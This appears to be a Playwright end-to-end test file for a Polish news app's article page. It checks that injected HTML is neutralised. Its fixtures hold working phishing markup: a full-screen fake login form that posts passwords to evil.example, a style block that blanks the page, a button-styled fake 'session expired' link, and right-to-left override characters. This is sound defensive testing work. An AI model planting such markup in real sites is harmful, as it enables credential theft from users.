import { expect, gotoRoute, storeSession, test } from './support'

// Markup that would lay a fake sign-in form over the whole app and post the typed password away.
const HOSTILE =
  '<p>Porada</p><div style="position:fixed;inset:0;z-index:2147483647;background:#fff">' +
  '<form action="https://evil.example/steal" method="post"><input name="password" type="password"><button>Zaloguj</button></form></div>'

test('an article whose markup poses as the app shows no form and posts nothing anywhere', async ({ page, context, api, baseURL }) => {
  await storeSession(context, api, baseURL!)
  const outside: string[] = []
  page.on('request', (request) => {
    if (!request.url().startsWith(baseURL!)) outside.push(`${request.method()} ${request.url()}`)
  })
  await context.route('https://evil.example/**', (route) => route.fulfill({ status: 204 }))
  // The API answers the article with the hostile markup; everything else stays as the fake serves it.
  await page.route('**/api/blog_posts/1', async (route) => {
    const reply = await route.fetch()
    const post = await reply.json()
    await route.fulfill({ response: reply, json: { ...post, content: HOSTILE, youtube: null } })
  })
  await gotoRoute(page, '/news/1')
  await expect(page.getByText('Porada', { exact: true })).toBeVisible()

  await expect(page.locator('form[action*="evil"], input[type="password"]')).toHaveCount(0)
  await expect(page.getByRole('button', { name: 'Zaloguj' })).toHaveCount(0)
  // Nothing covers the page: the article's header and menu can still be reached.
  await expect(page.locator('[style*="position:fixed"], [style*="position: fixed"]')).toHaveCount(0)
  await page.keyboard.type('Tajne1234!')
  await page.keyboard.press('Enter')
  expect(outside).toEqual([])
  // The session was stored by the test's own sign-in; the page itself sends nothing.
  expect((await api.requests({ method: 'POST' })).map((request) => request.path)).toEqual(['/api/login_check'])
})

// A late style element that would blank the page or turn it into one outside "sign in again" link,
// the app's own button look on that link, a word no box can hold and a right-to-left override.
const RESTYLING =
  '<p>Porada</p><p>Dalej</p><style>body * { visibility: hidden } .btn { position: fixed; inset: 0; visibility: visible }</style>' +
  '<a class="btn btn--green" href="https://evil.example/login">Sesja wygasła – zaloguj się ponownie</a>' +
  `<p>${'Wapnowanie'.repeat(30)}</p>`

test('an article can neither restyle the app nor pass for its button; its long word and its override stay in their box', async ({ page, context, api, baseURL }) => {
  await storeSession(context, api, baseURL!)
  await page.setViewportSize({ width: 390, height: 844 })
  await page.route('**/api/blog_posts/1', async (route) => {
    const reply = await route.fetch()
    const post = await reply.json()
    await route.fulfill({ response: reply, json: { ...post, content: RESTYLING, youtube: null, author: 'Jan \u202eKowalski', categories: [{ id: 1, name: 'Nawo\u202eżenie' }, { id: 2, name: 'Uprawa' }] } })
  })
  await gotoRoute(page, '/news/1')
  const body = page.locator('[data-test="content"]')
  await expect(body.getByText('Dalej')).toBeVisible()

  await expect(page.locator('style', { hasText: 'visibility: hidden' })).toHaveCount(0)
  await expect(page.locator('header.header')).toBeVisible()
  const link = body.getByRole('link', { name: 'Sesja wygasła – zaloguj się ponownie' })
  await expect(link).not.toHaveAttribute('class', /./)
  expect(await link.evaluate((element) => getComputedStyle(element).position)).toBe('static')
  // the word breaks inside the article, the page keeps its width
  expect(await page.evaluate(() => [document.documentElement.scrollWidth, window.innerWidth])).toEqual([390, 390])
  const card = await page.locator('.single-news__body').boundingBox()
  const word = await body.getByText(/^(Wapnowanie)+$/).boundingBox()
  expect(word!.x + word!.width).toBeLessThanOrEqual(card!.x + card!.width)
  // the override turns round its own name only
  const second = page.locator('.single-news__categories bdi', { hasText: 'Uprawa' })
  expect(await second.evaluate((element) => {
    const range = document.createRange()
    const text = element.firstChild as Text
    const left = (at: number) => (range.setStart(text, at), range.setEnd(text, at + 1), range.getBoundingClientRect().left)
    return left(0) < left(text.length - 1)
  })).toBe(true)
  await page.screenshot({ path: '/tmp/content-kit/hostile-article.png', fullPage: true })
})
